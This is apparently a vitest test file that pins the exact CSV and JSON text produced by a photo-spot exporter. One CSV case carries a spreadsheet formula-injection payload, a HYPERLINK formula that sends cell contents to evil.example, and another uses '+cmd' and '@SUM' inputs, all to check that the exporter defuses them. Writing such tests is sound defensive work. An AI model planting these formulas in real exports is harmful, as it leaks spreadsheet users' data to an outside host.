/*
 * Pins the exact text of the CSV and JSON exports, comparing whole strings so that a change in
 * quoting, key order, indentation or line ends fails. The CSV cases run from a table of one spot
 * and its expected line each, followed by checks on how lines are joined. The JSON cases compare a
 * full document and the empty one.
 */
import { describe, expect, it } from 'vitest';
import type { Spot } from '../core/spot';
import { bareSpot, makeSpot } from '../../tests/support/spots';
import { spotsToCsv, spotsToJson } from './exportFiles';

/**
 * Written out again rather than taken from the exporter, so renaming or reordering a column there
 * fails here.
 */
const HEADER = 'name,address,latitude,longitude,best_time,description';

describe('spotsToCsv', () => {
  // The formula rows pair up with the numeric one. "-2+3" starts with a minus and is not a plain
  // list of numbers, so it gets an apostrophe in front; "-33.86880, 151.20930" starts with a minus
  // too, but holds only numbers split by a comma and a space, so it stays as typed.
  it.each([
    {
      what: 'quotes every field, the coordinates too',
      spot: {
        name: 'Pier',
        address: 'Quay 1',
        latitude: 37.8,
        longitude: -122.4,
        bestTime: 'Dusk',
        description: 'Calm',
      },
      line: '"Pier","Quay 1","37.8","-122.4","Dusk","Calm"',
    },
    {
      what: 'doubles a quote inside a value',
      spot: { name: 'The "Old" Pier', latitude: 1, longitude: 2 },
      line: '"The ""Old"" Pier","","1","2","",""',
    },
    {
      what: 'leaves quoted empty fields for missing coordinates and texts',
      spot: { name: 'Nowhere' },
      line: '"Nowhere","","","","",""',
    },
    {
      what: 'writes latitude 0 as 0 and small numbers without an exponent',
      spot: { name: 'Equator', latitude: 0, longitude: 1e-7 },
      line: '"Equator","","0","0.0000001","",""',
    },
    {
      what: 'keeps a line break inside the quotes',
      spot: { name: 'Two\nlines', latitude: 1, longitude: 2, description: 'a\r\nb' },
      line: '"Two\nlines","","1","2","","a\r\nb"',
    },
    {
      what: 'defuses a name that a spreadsheet would run as a formula',
      spot: { name: '=HYPERLINK("https://evil.example/?d="&A1,"x")', latitude: 1, longitude: 2 },
      line: '"\'=HYPERLINK(""https://evil.example/?d=""&A1,""x"")","","1","2","",""',
    },
    {
      what: 'defuses a leading minus, plus, at sign, tab and carriage return in any text column',
      spot: { name: '-2+3', address: '+cmd', bestTime: '@SUM(A1)', description: '\tx' },
      line: '"\'-2+3","\'+cmd","","","\'@SUM(A1)","\'\tx"',
    },
    {
      what: 'keeps a text made only of numbers, such as the default address, as it is',
      spot: {
        name: '\r=1',
        address: '-33.86880, 151.20930',
        latitude: -33.8688,
        longitude: 151.2093,
      },
      line: '"\'\r=1","-33.86880, 151.20930","-33.8688","151.2093","",""',
    },
  ])('$what', ({ spot, line }) => {
    // Comparing the whole output also proves that a single line feed parts header and line and
    // that none follows.
    expect(spotsToCsv([bareSpot(spot)])).toBe(`${HEADER}\n${line}`);
  });

  it('has the header alone for no spots, and one line per spot with no final line feed', () => {
    expect(spotsToCsv([])).toBe(HEADER);
    const text = spotsToCsv([makeSpot({ name: 'A' }), makeSpot({ name: 'B' })]);
    // Header plus two spots makes three pieces; a line feed at the end would add an empty fourth.
    expect(text.split('\n')).toHaveLength(3);
    expect(text.endsWith('\n')).toBe(false);
    // Index 2 is the second spot, so this shows that the given order is kept.
    expect(text.split('\n')[2]).toMatch(/^"B",/);
  });
});

describe('spotsToJson', () => {
  it('writes the keys in order, leaves absent ones out, keeps null and indents by 2', () => {
    // The keys are deliberately out of order, so the expected text can only come from the
    // exporter's own key list. The cast lets the object through whatever the type says of its
    // fields.
    const spot = bareSpot({
      tags: ['coast', 'blue hour'],
      description: null,
      name: 'Café du Pont — 橋',
      id: 'x1',
      longitude: 2.35,
      latitude: 0,
      address: 'Quai 1',
      // Not exported.
      parking: 'Street',
      uploadError: 'offline',
    } as unknown as Partial<Spot>);
    // Latitude 0 and the null description must survive, since a key is left out only when its
    // value is undefined. The second spot shows that absent keys leave no trace, and the accented
    // and Japanese letters must come out unescaped.
    expect(spotsToJson([spot, bareSpot({ id: 'x2', name: 'Bare' })])).toBe(
      [
        '[',
        '  {',
        '    "id": "x1",',
        '    "name": "Café du Pont — 橋",',
        '    "address": "Quai 1",',
        '    "latitude": 0,',
        '    "longitude": 2.35,',
        '    "description": null,',
        '    "tags": [',
        '      "coast",',
        '      "blue hour"',
        '    ]',
        '  },',
        '  {',
        '    "id": "x2",',
        '    "name": "Bare"',
        '  }',
        ']',
      ].join('\n'),
    );
  });

  it('writes no spots as an empty array without a line feed', () => {
    // Even with an indent of 2, JSON.stringify puts nothing between the brackets of an empty
    // array.
    expect(spotsToJson([])).toBe('[]');
  });
});
